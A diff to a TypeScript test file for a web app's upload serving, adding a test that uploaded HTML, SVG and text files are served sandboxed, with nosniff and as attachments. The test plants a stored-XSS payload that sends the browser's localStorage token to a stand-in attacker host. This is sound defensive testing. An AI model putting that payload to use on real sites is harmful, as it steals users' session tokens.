@@ -98,7 +98,7 @@ for (const kind of storeKinds) {
           ],
         },
       ]);
-      const found = await server.request('GET', 'search.php?q=week');
+      const found = await server.request('GET', 'search.php?q=week', { token: await server.readerToken() });
       notesId = found.json[0].material_id;
       sessionToken = (await server.createStudent()).token;
       const uploads = path.join(server.dataDir, 'uploads');
@@ -119,6 +119,35 @@ for (const kind of storeKinds) {
       const trending = await server.store.catalogue.trendingUnitIds(dayBefore(0), 10);
       return trending.length;
     };
+
+    it('sends every file sandboxed, and everything but a PDF as an attachment under its own name', async () => {
+      const uploads = path.join(server.dataDir, 'uploads', 'shared');
+      await mkdir(uploads, { recursive: true });
+      const hostile = '<script>fetch("https://attacker.example/?t=" + localStorage.getItem("token"))</script>';
+      const cases: Array<[string, string, string | null]> = [
+        ['page.html', 'application/octet-stream', `attachment; filename="page.html"; filename*=UTF-8''page.html`],
+        ['picture.svg', 'application/octet-stream', `attachment; filename="picture.svg"; filename*=UTF-8''picture.svg`],
+        [
+          'Übung 1 #2.txt',
+          'text/plain; charset=utf-8',
+          `attachment; filename="_bung 1 #2.txt"; filename*=UTF-8''%C3%9Cbung%201%20%232.txt`,
+        ],
+        ['notes.pdf', 'application/pdf', null],
+      ];
+      for (const [name, type, disposition] of cases) {
+        await writeFile(path.join(uploads, name), hostile);
+        const response = await rawRequest(server, 'GET', `/quorvel/uploads/shared/${encodeURIComponent(name)}`);
+        assert.equal(response.status, 200, name);
+        assert.equal(response.headers['content-security-policy'], "sandbox; default-src 'none'", name);
+        assert.equal(response.headers['x-content-type-options'], 'nosniff', name);
+        assert.equal(response.headers['content-type'], type, name);
+        assert.equal(response.headers['content-disposition'], disposition ?? undefined, name);
+      }
+      // Refusals too: nothing under uploads/ is ever a page of this origin.
+      const missing = await rawRequest(server, 'GET', '/quorvel/uploads/shared/none.html');
+      assert.equal(missing.status, 404);
+      assert.equal(missing.headers['content-security-policy'], "sandbox; default-src 'none'");
+    });
 
     it('answers HEAD with the length and the headers, and no body', async () => {
       const response = await rawRequest(server, 'HEAD', notesPath);
